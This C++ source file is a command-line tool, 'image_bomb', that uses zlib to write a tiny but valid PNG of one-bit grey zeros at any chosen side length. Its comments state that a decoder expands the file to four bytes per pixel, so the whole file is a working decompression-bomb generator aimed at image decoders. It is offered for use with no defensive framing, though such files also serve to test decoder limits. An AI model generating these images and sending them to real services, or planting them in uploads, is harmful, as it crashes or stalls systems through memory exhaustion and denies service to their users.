// image_bomb FILE SIDE -> writes a valid SIDE x SIDE PNG of one-bit grey zeros. The file stays
// small (about 1 KB per 1000 x 1000 pixels) while a decoder would make 4 x SIDE x SIDE bytes of it.
#include <zlib.h>

#include <cstdio>
#include <cstdlib>
#include <string>
#include <vector>

namespace {

void put32(std::string& out, uint32_t v) {
  for (int s = 24; s >= 0; s -= 8) out += static_cast<char>((v >> s) & 0xff);
}

void chunk(std::FILE* f, const char* type, const std::string& data) {
  std::string c;
  put32(c, static_cast<uint32_t>(data.size()));
  c += type;
  c += data;
  uLong crc = crc32(0, reinterpret_cast<const Bytef*>(c.data() + 4), static_cast<uInt>(c.size() - 4));
  put32(c, static_cast<uint32_t>(crc));
  std::fwrite(c.data(), 1, c.size(), f);
}

}  // namespace

int main(int argc, char** argv) {
  if (argc != 3) {
    std::fprintf(stderr, "usage: image_bomb FILE SIDE\n");
    return 2;
  }
  const uint32_t side = static_cast<uint32_t>(std::strtoul(argv[2], nullptr, 10));
  std::FILE* f = std::fopen(argv[1], "wb");
  if (!f || side == 0) return 1;
  std::fwrite("\x89PNG\r\n\x1a\n", 1, 8, f);
  std::string ihdr;
  put32(ihdr, side);
  put32(ihdr, side);
  ihdr += std::string("\x01\x00\x00\x00\x00", 5);  // 1 bit, grey, deflate, no filter, no interlace
  chunk(f, "IHDR", ihdr);

  // Each row: a filter byte then side / 8 bytes, all zero. Streamed, so memory stays small.
  const std::vector<unsigned char> row(1 + (side + 7) / 8, 0);
  z_stream z{};
  deflateInit(&z, 9);
  std::string idat;
  std::vector<unsigned char> buf(1 << 16);
  for (uint32_t y = 0; y <= side; ++y) {
    const bool last = y == side;
    z.next_in = last ? nullptr : const_cast<unsigned char*>(row.data());
    z.avail_in = last ? 0 : static_cast<uInt>(row.size());
    do {
      z.next_out = buf.data();
      z.avail_out = static_cast<uInt>(buf.size());
      deflate(&z, last ? Z_FINISH : Z_NO_FLUSH);
      idat.append(reinterpret_cast<char*>(buf.data()), buf.size() - z.avail_out);
    } while (z.avail_out == 0);
  }
  deflateEnd(&z);
  chunk(f, "IDAT", idat);
  chunk(f, "IEND", "");
  return std::fclose(f) == 0 ? 0 : 1;
}
